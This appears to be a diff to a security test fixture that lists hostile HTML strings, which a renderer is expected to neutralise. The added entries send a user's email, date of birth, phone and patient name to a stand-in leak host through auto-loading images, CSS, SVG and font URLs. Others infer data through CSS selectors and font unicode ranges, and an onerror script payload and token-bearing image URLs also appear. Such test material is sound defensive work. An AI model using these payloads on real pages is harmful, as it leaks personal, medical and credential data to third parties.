@@ -12,6 +12,8 @@ export const HOSTILE_NAME = `<img src=data:, onerror="${RUN}">{USER_EMAIL}`;
 const SECRET_FIELDS = ['SECURE_AUTHENTICATION_TOKEN', 'VAULT_ACCESS_TOKEN', 'VAULT_ACCESS_KEY', 'VAULT_SECRET_KEY'];
 const SECRETS = SECRET_FIELDS.map((field) => `{USER_${field}}`).join('-');
 
+const READER = '{USER_EMAIL}&{USER_DOB}&{USER_PHONE_CELL}&!!CURRENT_PATIENT_FULL_NAME_ENCODED!!';
+
 /**
  * Verbiages that try to run a script, take the page elsewhere or send out a secret. Show each after a visible text,
  * and press whatever says "press": nothing may run or open, and no request or markup may hold a token.
@@ -36,5 +38,8 @@ export const HOSTILE_CONTENT: Record<string, string> = {
   'elements named like members of the page': `<img name="getElementById"><form name="parent" id="postToApp"></form>`,
   'a name': '<div>{USER_FIRST_NAME}</div><b title={USER_FIRST_NAME}></b>',
   'secrets as text': `<div>${SECRETS} {LOWER:USER_VAULT_SECRET_KEY}</div>`,
+  'the reader in what loads by itself': `<img src="${LEAK}/picture?${READER}" srcset="${LEAK}/picture?${READER} 1x"><video poster="${LEAK}/picture?${READER}"></video><p style="background:url(${LEAK}/picture?${READER})">a</p><table background="${LEAK}/picture?${READER}"></table><svg><image href="${LEAK}/picture?${READER}"/></svg><link rel="stylesheet" href="${LEAK}/picture?${READER}"><style>p { background: url(${LEAK}/picture?${READER}) }</style>`,
+  'the reader guessed by a style sheet': `<a href="mailto:{USER_EMAIL}">a</a><style>a[href*="example.test"] { background: url(${LEAK}/guessed) }</style>`,
+  'the reader guessed by a font': `<p style="font-family:guess">{IF:USER_GENDER:==:female:a:b}</p><style>@font-face { font-family: guess; src: u\\72l(${LEAK}/guessed); unicode-range: U+61; }</style>`,
   'secrets in pictures': `<img src="${LEAK}/picture?${SECRETS}"><img src="${LEAK}/picture?{ADD:x:USER_VAULT_ACCESS_TOKEN}">`,
 };
